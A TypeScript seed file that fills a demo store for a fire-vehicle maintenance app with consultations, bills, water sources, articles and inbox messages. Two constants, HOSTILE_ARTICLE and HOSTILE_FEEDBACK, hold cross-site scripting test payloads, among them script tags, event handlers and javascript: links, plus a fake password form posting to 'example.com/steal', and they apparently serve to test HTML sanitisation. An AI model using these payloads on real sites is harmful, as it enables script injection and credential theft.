/*
 * Fills the store with demo records for the work modules, built from constant tables, the user
 * list and the given fleet. seedContent writes consultations with their feedback, maintenance
 * bills with their steps, water sources and articles; it also keeps the consultations and bills in
 * two lists. seedInbox then filters those lists for each user and turns them into to-dos and push
 * messages, so it has to come last. The time helper and the to-do builder both draw from the
 * shared generator, so adding or moving such a call changes the draws that later records get.
 * seedEquipAlarms searches the stored messages for alarms, so it belongs after this.
 */
import gcoord from 'gcoord'
import { KNOWLEDGE_TYPES, TROUBLE_TYPES } from '../dicts'
import { addressOf, localAddressOf } from '../map/gazetteer'
import { unitAt } from '../wf/areas'
import { nearestStation } from './water'
import { CONSULT_STATUS_NAMES } from '../services'
import type { Rec, Store, User } from '../store'
import { formatTime } from '../time'
import { dailyCheckFigure, gaugeFigure, highRiseFigure } from './figures'
import type { FleetVehicle } from './fleet'
import { USERS } from './org'
import type { Prng } from './prng'

/** Work-module content: fault consultations, maintenance bills, water sources, knowledge, to-dos, messages. */

/** Sets `__pwned` wherever it gets to run. */
export const HOSTILE_ARTICLE = [
  '<p>电动自行车电池热失控后数秒内即可猛烈燃烧，严禁在楼道、室内充电。</p>',
  '<script>parent.__pwned = window.__pwned = "script"</script>',
  '<img src="x.png" onerror="parent.__pwned = window.__pwned = \'onerror\'">',
  '<p><a href="javascript:parent.__pwned=\'link\'">查看原文</a></p>',
  '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>',
  '<svg onload="parent.__pwned=\'svg\'"><circle r="4"/></svg>',
  '<style>body { display: none }</style>',
  '<form action="https://example.com/steal"><input name="password" placeholder="请输入密码"><button>登录</button></form>',
  '<p onclick="parent.__pwned=\'click\'">充电时人不离车，充满即断电。</p>',
].join('')

const BILL_STATUS_NAMES: Record<string, string> = { '1': '未读', '2': '已读', '3': '完成' }
/**
 * Code and name pairs. The to-do builder in seedInbox picks one pair at random, so a code and its
 * name stay together.
 */
const EMERGENCY: [string, string][] = [
  ['1', '一般'],
  ['20', '较急'],
  ['30', '紧急'],
]

/** Faults as the crews describe them, each under its type, with the support's answer to it. */
const FAULTS: [type: string, text: string, reply: string][] = [
  ['T02', '出水压力不足，水泵运转时有异响，怀疑叶轮磨损。', '<p>已安排维保单位上门检查，请先停用该车出水功能，待检修完成后再投入执勤。</p>'],
  // the hostile feedback below goes on with this one's fuse
  ['T05', '车载终端离线，定位长时间不更新。', '<p>请检查<b>保险丝 F12</b> 与终端供电线，若仍不能恢复请拍照反馈。</p>'],
  ['T01', '仪表盘报发动机故障灯，冷车启动困难。', '<p>初步判断为传感器故障，配件已下单，预计三个工作日到货。</p>'],
  ['T03', '警灯和警报器间歇性失灵，线束接头有松动。', '<p>请紧固线束接头并做好防水，仍间歇失灵请回站更换线束。</p>'],
  ['T04', '取力器挂挡困难，挂上后有顿挫感。', '<p>挂取力器前请停车并踩到底离合，仍有顿挫请检查离合器分离行程。</p>'],
  ['T04', '左后轮制动拖滞，行驶中有焦糊味。', '<p>请立即停用该车，检查制动分泵回位与制动片间隙。</p>'],
  // the seventh goes on a tanker, the eighth on an aerial vehicle
  ['T06', '车载水炮回转卡滞，俯仰不到位。', '<p>请清洗水炮回转机构并加注润滑脂，仍卡滞请回站检修。</p>'],
  ['T06', '举高臂支腿液压缓慢，伸出不到位。', '<p>请检查液压油位与回油滤芯，必要时更换液压油。</p>'],
  ['T99', '车载电台噪声大，与指挥中心通话断续。', '<p>请检查天线接头是否松动，并更换电台电源滤波器。</p>'],
]
/** A fuse-box sketch, drawn inside the feedback's HTML. */
const FUSE_SKETCH =
  'data:image/svg+xml;base64,' +
  Buffer.from(
    '<svg xmlns="http://www.w3.org/2000/svg" width="320" height="120" viewBox="0 0 320 120">' +
      '<rect width="320" height="120" rx="8" fill="#f4f6f8"/>' +
      Array.from({ length: 6 }, (_, i) => `<rect x="${20 + i * 48}" y="30" width="36" height="60" rx="4" fill="${i === 3 ? '#e64340' : '#9aa5b1'}"/>`).join('') +
      '<text x="160" y="112" font-size="12" text-anchor="middle" fill="#333">F12</text></svg>',
  ).toString('base64')

/**
 * Feedback pasted from elsewhere, as the service may well deliver it: a script, an image with an
 * error handler, a javascript: link, a frame and a form beside the text and a picture.
 */
export const HOSTILE_FEEDBACK =
  '<p>请按下图检查保险丝盒，<b>第四个</b>为终端供电保险丝 F12。</p>' +
  '<script>alert("script")</script>' +
  `<p><img src="${FUSE_SKETCH}" width="320" height="120" onerror="alert('onerror')" onload="alert('onload')" alt="保险丝盒示意图"></p>` +
  '<p><img src="x-broken" onerror="alert(\'broken\')" alt=""></p>' +
  '<p><a href="javascript:alert(\'link\')">点此查看详细说明</a>，或参阅 <a href="https://example.cn/manual/f12">维修手册</a>。</p>' +
  '<iframe src="https://example.cn/"></iframe><form action="https://example.cn/"><input name="q"><button>提交</button></form>' +
  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff" onclick="alert(\'click\')">更换后若仍离线请回复。</p>'

/**
 * The tuple order is the one the bill loop destructures. Two of these rows fit every vehicle,
 * which keeps the filtered list there from being empty; with no row left, the index would be a
 * remainder by zero and the destructuring would throw.
 */
const STANDARDS: [no: string, name: string, cycle: string, unit: string, level: string, levelName: string][] = [
  ['BZ-SG-01', '水罐车季度保养', '3', '月', 'A', '一级保养'],
  ['BZ-TY-02', '底盘年度保养', '12', '月', 'B', '二级保养'],
  ['BZ-QC-03', '器材月度检查', '1', '月', 'A', '一级保养'],
  ['BZ-DG-04', '举高车液压系统保养', '6', '月', 'C', '三级保养'],
]
/**
 * Title and description of each step, in working order. A bill takes its steps from the top of
 * this list, so a short bill holds the first few and never a selection from the middle.
 */
const STEPS: [string, string][] = [
  ['检查机油液位', '冷车状态下抽出油尺检查，液位应在上下刻线之间，不足时补加同型号机油。'],
  ['检查冷却液', '检查膨胀水箱液位与冰点，必要时更换。'],
  ['检查水泵', '空转水泵 3 分钟，观察真空度与出水压力是否正常。'],
  ['检查轮胎', '检查胎压、花纹深度及有无鼓包、割伤。'],
  ['检查制动系统', '检查制动液位、制动片厚度及气压系统密封性。'],
  ['检查灯光警报', '逐一检查警灯、警报器、照明灯是否工作正常。'],
  ['检查电瓶', '测量蓄电池电压，清洁极桩并涂抹凡士林。'],
  ['润滑传动部件', '对传动轴十字节、取力器等部位加注润滑脂。'],
  ['检查随车器材', '清点水带、水枪、破拆工具等器材，确认完好。'],
  ['检查液压系统', '检查液压油位、油管接头有无渗漏。'],
  ['路试', '行驶 5 公里，检查转向、制动、换挡是否正常。'],
  ['填写记录', '在维保记录本上登记本次保养内容与发现的问题。'],
]
/** Water sources recorded by the detachment: a kind, a spot beside the road, and where (off the centre). */
const WATER: [kind: string, spot: string, dLat: number, dLng: number][] = [
  ['市政消火栓', '路口东北角', 0.0182, 0.0021],
  ['消火栓', '体育中心东门北侧 20 米', 0.0004, -0.0084],
  ['天然水源取水点', '湖边取水码头', -0.0096, -0.0034],
  ['市政消火栓', '路口西南角', -0.0121, 0.0152],
  ['消防水鹤', '公交站旁', -0.0455, 0.0191],
  ['江边取水点', '桥西侧台阶', -0.0512, 0.0084],
  ['天然水源', '河埠头', 0.0405, -0.0022],
  ['消火栓', '路口东侧人行道', 0.0248, 0.0037],
  ['消防水池', '小区 5 号楼北侧', 0.0436, 0.0062],
  ['市政消火栓', '路口西北角', -0.0771, 0.0492],
  ['公园取水点', '亲水平台东侧', -0.0612, 0.0427],
  ['市政消火栓', '路口东南角', 0.0081, -0.0394],
]
/**
 * Each type must be an id in KNOWLEDGE_TYPES, since the article loop reads the name from the entry
 * it finds and throws when there is none. One article has an empty content on purpose of the
 * table: a reader of these records has to cope with an article without a body.
 */
const ARTICLES: [type: string, title: string, content: string][] = [
  ['KT0101', '高层建筑火灾扑救要点', `<h3>一、侦察</h3><p>到场后首先查明起火楼层、燃烧范围和被困人员位置。</p><h3>二、供水</h3><p>优先利用室内消火栓系统，必要时<b>沿楼梯铺设水带</b>。</p>${highRiseFigure()}`],
  ['KT0101', '地下空间火灾处置', '<p>地下空间烟气积聚快，进入前必须佩戴空气呼吸器并设置安全员。</p>'],
  ['KT0102', '液化石油气泄漏处置程序', '<p>设立警戒区，切断一切火源，<b>严禁</b>使用非防爆器材。</p><p>用雾状水稀释驱散泄漏气体。</p>'],
  ['KT0103', '交通事故破拆救援', '<p>先稳固车辆，再断电，最后按“先玻璃、后车门、再车顶”的顺序破拆。</p>'],
  ['KT0201', '水罐消防车日常保养', `<p>每日出车前检查油、水、电、气，每周空转水泵一次。</p>${dailyCheckFigure()}`],
  ['KT0201', '冬季车辆防冻措施', '<p>气温低于 0℃ 时，出水后应及时放空水泵和管路余水。</p>'],
  ['KT0202', '正压式空气呼吸器使用方法', `<p>佩戴前检查气瓶压力不低于 25 MPa，报警哨在 5.5 MPa 时鸣响。</p>${gaugeFigure()}`],
  ['KT03', '家庭火灾预防常识', '<p>不私拉乱接电线，电动自行车不进楼入户充电。</p>'],
  ['KT03', '灭火器的选择与使用', ''],
  // Pasted from a web page with its scripts, handlers and forms: the page must show only the text.
  ['KT03', '电动自行车火灾警示（转载）', HOSTILE_ARTICLE],
]

export function seedContent(store: Store, r: Prng, fleet: FleetVehicle[], now: Date): void {
  // Goes back the given number of whole days and then up to 86399 seconds more. Because that extra
  // is less than a day, a call with a larger whole number always gives the earlier time: t(28)
  // falls after t(30), and t(0) after t(1). The feedback, to-do and alarm times below rely on
  // this. Each call draws anew, so a time needed twice must be kept in a variable.
  const t = (daysAgo: number) => formatTime(new Date(now.getTime() - daysAgo * 86400_000 - r.int(0, 86399) * 1000))
  // The code must be one of USERS: the assertion checks nothing at run time, and a missing user
  // would fail at the first field read from it.
  const userOf = (code: string) => USERS.find((u) => u.USER_CODE === code)!
  const crewOf = (dept: string) => USERS.filter((u) => u.DEPT_CODE === dept)
  const cars = fleet.map((v) => v.car)

  // Holds what store.put returns, in order of creation from oldest to newest. It stays empty
  // without a fleet, and seedInbox then simply finds nothing to write about.
  const consults: Rec[] = []
  // With no cars the remainder below would be NaN and the car undefined, so reading its department
  // would throw.
  if (cars.length) {
    const statuses = ['1', '3', '1', '2', '3', '1', '3', '2', '1']
    statuses.forEach((status, i) => {
      // Takes every third car and wraps round at the end of the fleet: with 20 cars, the seventh
      // consultation gets car 18 and the eighth gets 21 % 20 = 1. The notes in FAULTS on which
      // vehicle gets which fault depend on this step and on the fleet's order, so change them
      // together.
      const car = cars[(i * 3) % cars.length]
      const [type, fault, reply] = FAULTS[i % FAULTS.length]
      const typeName = TROUBLE_TYPES.find(([id]) => id === type)![1]
      // The first user of the car's own department raises the fault; a department without users
      // falls back to the first user of all.
      const author = crewOf(String(car.DEPT_CODE))[0] ?? USERS[0]
      // Keys count from one, so index 0 gives TC0001. The feedback keys are built on this one,
      // such as TC0002C1 for a comment and TC0002R1 for the reply to it.
      const pk = `TC${String(i + 1).padStart(4, '0')}`
      consults.push(
        store.put('ADAS_TROUBLE_CONSULT', {
          _PK_: pk,
          CAR_NUM: car.NUM,
          VIN: car.VIN,
          PURCH_DATE: car.PURCH_DATE,
          TROUBLE_TYPE: type,
          TROUBLE_TYPE__NAME: typeName,
          FAULT_DESCRIPTION: fault,
          TROUBLE_STATUS: status,
          // The oldest one was raised before the service named its statuses.
          TROUBLE_STATUS__NAME: i === 0 ? '' : CONSULT_STATUS_NAMES[status],
          CREATE_TIME: t(30 - i * 3),
          CREATE_USER: author.USER_CODE,
          CREATE_USER__NAME: author.USER_NAME,
          S_USER: author.USER_CODE,
          DEPT_CODE: car.DEPT_CODE,
        }),
      )
      // A consultation in status '1' has no answer yet. The others get the engineer's comment and,
      // at least a second later, the author's reply, since the two are timed with day counts one
      // apart.
      if (status !== '1') {
        const engineer = userOf('U1002')
        const cid = `${pk}C1`
        store.put('ADAS_CONSULT_FEEDBACK', {
          _PK_: cid,
          COMMENT_ID: cid,
          TOPIC_ID: pk,
          TO_USER_ID: pk,
          AUTHOR_TYPE: '1',
          FROM_USER_ID: engineer.USER_CODE,
          FROM_USER_NAME: engineer.USER_NAME,
          CONTENT: reply,
          CREATE_TIME: t(28 - i * 3),
        })
        // The reply has a key of its own, but its COMMENT_ID is that of the comment it answers,
        // which ties the two together. TO_USER_ID holds the engineer here, while the comments made
        // directly on the consultation put the consultation's key there.
        store.put('ADAS_CONSULT_FEEDBACK', {
          _PK_: `${pk}R1`,
          COMMENT_ID: cid,
          TOPIC_ID: pk,
          TO_USER_ID: engineer.USER_CODE,
          TARGET: engineer.USER_NAME,
          FROM_USER_ID: author.USER_CODE,
          FROM_USER_NAME: author.USER_NAME,
          CONTENT: '<p>收到，已按要求处理。</p>',
          CREATE_TIME: t(27 - i * 3),
        })
      }
      // Index 1 is the terminal fault whose first answer mentions the fuse. Its status is '3', so
      // it already has a comment and a reply, and the two comments added here make the thread
      // longer. The day counts run 27 for the consultation, then 25, 24, 23 and 22, which keeps it
      // in order.
      if (i === 1) {
        // The service's HTML at its worst, and a comment only two people may read.
        const engineer = userOf('U1002')
        const hid = `${pk}C2`
        store.put('ADAS_CONSULT_FEEDBACK', {
          _PK_: hid,
          COMMENT_ID: hid,
          TOPIC_ID: pk,
          TO_USER_ID: pk,
          AUTHOR_TYPE: '1',
          FROM_USER_ID: engineer.USER_CODE,
          FROM_USER_NAME: engineer.USER_NAME,
          CONTENT: HOSTILE_FEEDBACK,
          CREATE_TIME: t(26 - i * 3),
        })
        // Unlike the other comments, this one has AUTHOR_TYPE '3' and an AUTHOR_USER. The two
        // users it names are the consultation's author and the engineer who wrote it.
        const named = `${pk}C3`
        store.put('ADAS_CONSULT_FEEDBACK', {
          _PK_: named,
          COMMENT_ID: named,
          TOPIC_ID: pk,
          TO_USER_ID: pk,
          AUTHOR_TYPE: '3',
          AUTHOR_USER: author.USER_CODE,
          FROM_USER_ID: engineer.USER_CODE,
          FROM_USER_NAME: engineer.USER_NAME,
          CONTENT: '<p>配件报价单已单独发送给您，请注意查收。</p>',
          CREATE_TIME: t(25 - i * 3),
        })
      }
    })
  }

  const bills: Rec[] = []
  if (cars.length) {
    const statuses = ['1', '1', '2', '3', '1', '2', '3', '1', '2', '1']
    statuses.forEach((status, i) => {
      // Starts at the second car and takes every other one, so with an even fleet size the bills
      // stay on odd positions, while the consultations also use even ones. With a single car the
      // index is always 0.
      const car = cars[(i * 2 + 1) % cars.length]
      // a tanker's quarterly care only for tankers, the hydraulics only for aerial vehicles
      const fits = STANDARDS.filter(([no]) => (no === 'BZ-SG-01' ? car.TYPE === 'SG' : no === 'BZ-DG-04' ? car.TYPE === 'DG' || car.TYPE === 'JP' : true))
      // Cycles through the standards that fit this car. A car of type SG has three of them, so the
      // bill at index 4 gets 4 % 3 = 1, the yearly chassis care.
      const [no, name, cycle, unit, level, levelName] = fits[i % fits.length]
      const operator = crewOf(String(car.DEPT_CODE))[0] ?? USERS[0]
      // Kept as one Date without a random part, because the bill number and CREATE_TIME both come
      // from it and must agree on the day. Bills lie four days apart, from 40 days ago for the
      // first to 4 days ago for the tenth.
      const created = new Date(now.getTime() - (40 - i * 4) * 86400_000)
      const pk = `MB${String(i + 1).padStart(4, '0')}`
      bills.push(
        store.put('ADAS_MAINTAIN_BILL', {
          _PK_: pk,
          MAINTAIN_NO: `WB${formatTime(created).slice(0, 10).replace(/-/g, '')}${String(i + 1).padStart(3, '0')}`,
          CAR_NUM: car.NUM,
          VIN: car.VIN,
          STANDARD_NO: no,
          STANDARD_TYPE__NAME: name,
          CYCLE: cycle,
          CYCLE_UNIT_NAME: unit,
          CREATE_TIME: formatTime(created),
          S_USER: operator.USER_CODE,
          S_USER__NAME: operator.USER_NAME,
          STATUS: status,
          STATUS__NAME: BILL_STATUS_NAMES[status],
          LEVEL: level,
          LEVEL__NAME: levelName,
          DEPT_CODE: car.DEPT_CODE,
        }),
      )
      // One bill with more steps than a page, one with none.
      const count = i === 0 ? STEPS.length : i === 3 ? 0 : 3 + (i % 4)
      // The count must not exceed the length of STEPS, or the lookup would read from undefined.
      // The formula gives 3 to 6: index 2 has 5 steps and index 7 has 6. STEP_SORT and the key's
      // suffix both count from one, so they sort alike.
      for (let s = 0; s < count; s++) {
        store.put('ADAS_BILL_DETAIL', {
          _PK_: `${pk}S${String(s + 1).padStart(2, '0')}`,
          BILL_ID: pk,
          // A step is seen by whoever sees its bill.
          DEPT_CODE: car.DEPT_CODE,
          STEP: STEPS[s][0],
          DESC_INFO: STEPS[s][1],
          STEP_SORT: s + 1,
        })
      }
    })
  }

  WATER.forEach(([kind, spot, dLat, dLng], i) => {
    // Rounding to seven decimals cuts off the tail that floating-point addition can leave behind.
    const lat = Number((30.27 + dLat).toFixed(7))
    const lng = Number((120.15 + dLng).toFixed(7))
    const position = addressOf(lat, lng)
    // Captures the road name between the first 区 and the house number that ends the address: an
    // address ending in 区中山路12号 gives 中山路. An address of another shape gives an empty string, and
    // the source is then named by its kind alone.
    const road = /区(.+?(?:大道|路|街))\d+号$/.exec(position)?.[1] ?? ''
    // The area lookup takes GCJ-02 coordinates, longitude first, so the point is converted for it
    // alone. The record keeps the WGS-84 values, and so does the nearest-station fallback, which
    // takes latitude first and runs when no area gives a department.
    const [gLng, gLat] = gcoord.transform([lng, lat], gcoord.WGS84, gcoord.GCJ02) as [number, number]
    store.put('WATER_MANAGE', {
      _PK_: `WS${String(i + 1).padStart(4, '0')}`,
      NAME: `${road}${kind}`,
      POSITION: position,
      ADDRESS: `${localAddressOf(lat, lng)}${spot}`,
      LATITUDE: lat,
      LONGITUDE: lng,
      TYPE: '0',
      CREATE_TIME: t(90 - i * 5),
      S_USER: 'U1001',
      // looked after by the station whose area holds it, as a new one would be
      DEPT_CODE: unitAt(store, gLng, gLat)?.DEPT_CODE ?? nearestStation(lat, lng),
    })
  })

  ARTICLES.forEach(([type, title, content], i) => {
    // Steps through the users four at a time and wraps round, so the articles do not all come from
    // the same author.
    const author = USERS[(i * 4) % USERS.length]
    store.put('ADAS_KNOWLEDGE_MANAGE', {
      _PK_: `KN${String(i + 1).padStart(4, '0')}`,
      TITLE: title,
      TYPE: type,
      TYPE__NAME: KNOWLEDGE_TYPES.find(([id]) => id === type)![1],
      CONTENT: content,
      CREATE_TIME: t(200 - i * 15),
      CREATE_USER: author.USER_CODE,
      CREATE_USER__NAME: author.USER_NAME,
    })
  })

  seedInbox(store, r, fleet, consults, bills, t)
}

/** To-dos and push messages of every user, about records he can see. */
function seedInbox(
  store: Store,
  r: Prng,
  fleet: FleetVehicle[],
  consults: Rec[],
  bills: Rec[],
  t: (daysAgo: number) => string,
): void {
  const dispatcher = USERS[0]
  for (const user of USERS) {
    // Computed per user, as it decides which bills, consultations and cars the rest of the loop
    // may mention.
    const visible = new Set(store.visibleDeptCodes(user as User))
    // Keeps the order of the list, so the slices below take the oldest visible records first. The
    // vehicles are filtered separately because their department sits one level deeper, on the car.
    const mine = <T extends Rec>(list: T[]) => list.filter((x) => visible.has(String(x.DEPT_CODE)))
    const myBills = mine(bills)
    const myConsults = mine(consults)
    const myCars = fleet.filter((v) => visible.has(String(v.car.DEPT_CODE)))
    // Nobody gets a to-do from himself: the first user sends to everyone else, and the second user
    // sends to the first.
    const from = user.USER_CODE === dispatcher.USER_CODE ? USERS[1] : dispatcher

    const todo = (rec: Rec, serv: string, kind: string, title: string, node: string, daysAgo: number) => {
      const [code, name] = r.pick(EMERGENCY)
      return {
        TODO_TITLE: title,
        TODO_CODE: serv,
        TODO_CODE_NAME: kind,
        SERV_ID: serv,
        TODO_OBJECT_ID1: rec._PK_,
        TODO_FROM: from.USER_CODE,
        SEND_USER_CODE: from.USER_CODE,
        SEND_USER_CODE__NAME: from.USER_NAME,
        TODO_SEND_TIME: t(daysAgo),
        NODE_NAME: node,
        S_EMERGENCY: code,
        S_EMERGENCY__NAME: name,
      }
    }
    // open to-dos for bills still to carry out, a done one for a bill carried out
    myBills.filter((b) => b.STATUS !== '3').slice(0, 2).forEach((b, i) =>
      store.addTodo(user.USER_CODE, todo(b, 'ADAS_MAINTAIN_BILL', '维保工单', `${b.CAR_NUM} ${b.STANDARD_TYPE__NAME}待执行`, '维保执行', 1 + i)),
    )
    // Takes the first visible consultation whatever its status. The finished to-dos below start
    // from the second, so the same one is never both open and done.
    myConsults.slice(0, 1).forEach((c) =>
      store.addTodo(user.USER_CODE, todo(c, 'ADAS_TROUBLE_CONSULT', '故障咨询', `${c.CAR_NUM} ${c.TROUBLE_TYPE__NAME}待跟进`, '故障跟进', 2)),
    )
    // At most two entries: one completed bill, which the open to-dos above leave out by status,
    // and the second visible consultation. Either may be missing for a user who sees few records.
    const done = [...myBills.filter((b) => b.STATUS === '3').slice(0, 1).map((b) => ['ADAS_MAINTAIN_BILL', '维保工单', b] as const), ...myConsults.slice(1, 2).map((c) => ['ADAS_TROUBLE_CONSULT', '故障咨询', c] as const)]
    done.forEach(([serv, kind, rec], i) => {
      const open = store.addTodo(user.USER_CODE, todo(rec, serv, kind, `${rec.CAR_NUM} ${kind}已处理`, '处理完成', 10 + i))
      store.finishTodo(String(open.TODO_ID), { TODO_FINISH_TIME: t(8 + i) })
    })

    // The time and the read flag come after the spread, so they win over fields of the same name
    // in the message. '2' marks a message as read and '1' as unread.
    const msg = (m: Rec, daysAgo: number, read: boolean) =>
      store.addMessage(user.USER_CODE, { ...m, SEND_TIME: t(daysAgo), READED_FLAG: read ? '2' : '1' })
    // The second message is the older of the two and the one already read, so a user with two
    // visible consultations has both states.
    myConsults.slice(0, 2).forEach((c, i) =>
      msg({ SERV_ID: 'ADAS_TROUBLE_CONSULT', TITLE: '故障咨询有新反馈', TEXT: `${c.CAR_NUM}：${c.FAULT_DESCRIPTION}`, TODO_OBJECT_ID1: c._PK_, BUSS_ID: c._PK_ }, 3 + i, i === 1),
    )
    myBills.slice(0, 2).forEach((b, i) =>
      msg({ SERV_ID: 'ADAS_MAINTAIN_BILL', TITLE: '新的维保工单', TEXT: `${b.CAR_NUM} ${b.STANDARD_TYPE__NAME}（${b.MAINTAIN_NO}）`, BUSS_ID: b._PK_ }, 2 + i, i === 1),
    )
    const car = myCars[0]
    // A user who sees no vehicle gets none of the three vehicle messages.
    if (car) {
      // Drawn once and shared by both alarm messages. The start is always before the end, and
      // seedEquipAlarms puts a pending alarm halfway between them, finding the vehicle by the
      // device in BUSS_ID. The field names inside TRANS_CONTENT must therefore match what it
      // parses.
      const start = t(1)
      const end = t(0)
      msg(
        {
          SERV_ID: 'LOW_WATER_LEVEL_ALARM',
          TITLE: '低水位报警',
          TEXT: `${car.car.NUM} 水罐水位低于 20%`,
          BUSS_ID: car.real.device,
          TRANS_CONTENT: JSON.stringify({ BUSS_ID: car.real.device, START_TIME: start, END_TIME: end }),
        },
        1,
        false,
      )
      msg(
        {
          SERV_ID: 'LOW_POWER_LEVEL_ALARM',
          TITLE: '低电量报警',
          TEXT: `${car.car.NUM} 蓄电池电量低于 20%`,
          BUSS_ID: car.real.device,
          TRANS_CONTENT: JSON.stringify({ BUSS_ID: car.real.device, START_TIME: start, END_TIME: end }),
        },
        4,
        true,
      )
      msg({ SERV_ID: 'CAR_TIMEOUT_NOSTARTED_ALARM', TITLE: '车辆超时未启动', TEXT: `${car.car.NUM} 已超过 7 天未启动`, TODO_OBJECT_ID1: car.car.NUM }, 5, false)
    }
    // Stands outside the vehicle check, so every user has at least this message. The key in
    // BUSS_ID contains the user's code and so differs from user to user.
    msg({ SERV_ID: 'SY_COMM_NOTICE', TITLE: '关于开展夏季消防检查的通知', TEXT: '请各站于本月底前完成辖区重点单位检查。', BUSS_ID: `NT${user.USER_CODE}` }, 6, false)
  }
}
